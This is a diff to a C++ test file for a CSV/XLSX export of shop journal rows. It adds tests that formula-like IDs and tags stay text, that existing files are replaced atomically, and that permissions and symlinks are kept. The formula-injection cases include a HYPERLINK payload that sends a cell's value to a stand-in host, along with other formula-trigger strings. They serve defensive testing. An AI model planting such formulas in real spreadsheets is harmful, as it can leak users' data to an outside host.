@@ -1,7 +1,11 @@
 #include <gtest/gtest.h>
 
+#include <sys/stat.h>
+
+#include <algorithm>
 #include <cstdio>
 #include <ctime>
+#include <filesystem>
 #include <fstream>
 #include <iterator>
 #include <string>
@@ -72,14 +76,15 @@ std::string JsonText(const std::string& text) {
       case '\\': out += "\\\\"; break;
       case '\n': out += "\\n"; break;
       case '\r': out += "\\r"; break;
+      case '\t': out += "\\t"; break;
       default: out += c;
     }
   }
   return out + "\"";
 }
 
-std::string ReadXlsxBack(const std::string& path) {
-  const std::string command = std::string(MARLOWEN_PYTHON) + " " + MARLOWEN_READ_XLSX + " '" + path + "'";
+std::string ReadXlsxBack(const std::string& path, const std::string& options = "") {
+  const std::string command = std::string(MARLOWEN_PYTHON) + " " + MARLOWEN_READ_XLSX + " '" + path + "' " + options;
   std::FILE* pipe = popen(command.c_str(), "r");
   if (pipe == nullptr) return "<no reader>";
   std::string out;
@@ -121,6 +126,116 @@ TEST_F(ExportTest, ListRowsCarryTheJournalsDetails) {
   EXPECT_EQ(ReadFile(path), "\xEF\xBB\xBF序号,旺旺帐号,添加状态,标签状态,标签,处理时间\r\n"
                             "1,alice,,,,\r\n"
                             "2,bob,added,tagged,VIP," + LocalTime(handled) + "\r\n");
+}
+
+// IDs and tag names are anyone's text: a spreadsheet opening the CSV must never run one as
+// a formula, and an ID stays the text it is.
+TEST_F(ExportTest, CellsThatReadAsFormulasStayText) {
+  struct Case {
+    std::string text;
+    std::string csvField;  // as the CSV file holds it
+  };
+  const Case cases[] = {
+      {"=HYPERLINK(\"http://x.test/\"&A1,\"click\")", "\"'=HYPERLINK(\"\"http://x.test/\"\"&A1,\"\"click\"\")\""},
+      {"+1+1", "'+1+1"},
+      {"-2", "'-2"},
+      {"@SUM(1)", "'@SUM(1)"},
+      {"\tcmd", "'\tcmd"},
+      {"\rcmd", "\"'\rcmd\""},
+      {"=1,2", "\"'=1,2\""},
+      {"0012345", "0012345"},
+      {"a=b+c", "a=b+c"},
+      {" =1", " =1"},
+  };
+  std::vector<JournalRow> rows;
+  for (const Case& c : cases) {
+    JournalRow row;
+    row.number = std::to_string(rows.size() + 1);
+    row.wangwangId = c.text;
+    row.tagName = c.text;
+    rows.push_back(row);
+  }
+
+  const std::string csv = root_ + "/formulas.csv";
+  ASSERT_EQ(ExportResults(csv, RowsOf(rows)), "");
+  std::string expected = "\xEF\xBB\xBF序号,旺旺帐号,添加状态,标签状态,标签,处理时间\r\n";
+  for (std::size_t i = 0; i < std::size(cases); ++i) {
+    expected += std::to_string(i + 1) + "," + cases[i].csvField + ",,," + cases[i].csvField + ",\r\n";
+  }
+  EXPECT_EQ(ReadFile(csv), expected);
+
+  // The workbook: every ID and tag a text cell holding exactly the text, the row number a
+  // number.
+  const std::string xlsx = root_ + "/formulas.xlsx";
+  ASSERT_EQ(ExportResults(xlsx, RowsOf(rows)), "");
+  std::string cells = "[[\"s:序号\",\"s:旺旺帐号\",\"s:添加状态\",\"s:标签状态\",\"s:标签\",\"s:处理时间\"]";
+  for (std::size_t i = 0; i < std::size(cases); ++i) {
+    // The workbook format escapes a carriage return, and openpyxl shows the escape.
+    std::string text = cases[i].text;
+    if (text[0] == '\r') text.replace(0, 1, "_x000D_");
+    const std::string cell = JsonText("s:" + text);
+    cells += ",[\"n:" + std::to_string(i + 1) + "\"," + cell + ",\"n:\",\"n:\"," + cell + ",\"n:\"]";
+  }
+  EXPECT_EQ(ReadXlsxBack(xlsx, "--types"), cells + "]");
+}
+
+std::vector<std::string> FolderListing(const std::string& folder) {
+  std::vector<std::string> names;
+  for (const auto& entry : std::filesystem::directory_iterator(folder)) names.push_back(entry.path().filename());
+  std::sort(names.begin(), names.end());
+  return names;
+}
+
+// What the folder holds after an export over an existing file: the new file in the old
+// one's place with the old one's permissions, or, when the export fails, the old file as
+// it was; never a partial file beside it.
+TEST_F(ExportTest, ExistingFileIsReplacedWholeOrKept) {
+  const std::vector<JournalRow> rows = TrickyRows();
+  for (const std::string name : {"out.csv", "out.xlsx"}) {
+    SCOPED_TRACE(name);
+    const std::string folder = root_ + "/" + name + ".folder";
+    const std::string target = folder + "/" + name;
+    std::filesystem::create_directory(folder);
+    {
+      std::ofstream(target) << "the last good export";
+    }
+    std::filesystem::permissions(target, std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
+    ASSERT_EQ(ExportResults(target, RowsOf(rows)), "");
+    EXPECT_EQ(FolderListing(folder), std::vector<std::string>{name});
+    EXPECT_NE(ReadFile(target), "the last good export");
+    EXPECT_EQ(ReadFile(target).substr(0, 2), name == "out.csv" ? "\xEF\xBB" : "PK");
+    EXPECT_EQ(std::filesystem::status(target).permissions(),
+              std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
+
+    // A folder in the target's place cannot be replaced: the export fails at its last
+    // step, and what it wrote is gone.
+    const std::string blocked = folder + "/blocked";
+    std::filesystem::create_directory(blocked);
+    {
+      std::ofstream(blocked + "/keep") << "kept";
+    }
+    EXPECT_NE(ExportResults(blocked, RowsOf(rows)), "");
+    EXPECT_EQ(FolderListing(folder), (std::vector<std::string>{"blocked", name}));
+    EXPECT_EQ(FolderListing(blocked), std::vector<std::string>{"keep"});
+  }
+}
+
+// A new file is as readable as any file the seller makes (the umask decides); a link
+// given as the target stays a link, and the file it points to gets the export.
+TEST_F(ExportTest, NewFileFollowsTheUmaskAndALinkStaysALink) {
+  const mode_t before = umask(027);
+  const std::string fresh = root_ + "/fresh.csv";
+  const std::string reason = ExportResults(fresh, RowsOf(TrickyRows()));
+  umask(before);
+  ASSERT_EQ(reason, "");
+  using std::filesystem::perms;
+  EXPECT_EQ(std::filesystem::status(fresh).permissions(), perms::owner_read | perms::owner_write | perms::group_read);
+
+  const std::string link = root_ + "/link.csv";
+  std::filesystem::create_symlink("fresh.csv", link);
+  ASSERT_EQ(ExportResults(link, RowsOf({})), "");
+  EXPECT_TRUE(std::filesystem::is_symlink(link));
+  EXPECT_EQ(ReadFile(fresh), "\xEF\xBB\xBF序号,旺旺帐号,添加状态,标签状态,标签,处理时间\r\n");
 }
 
 TEST_F(ExportTest, UnwritableTargetSaysWhy) {
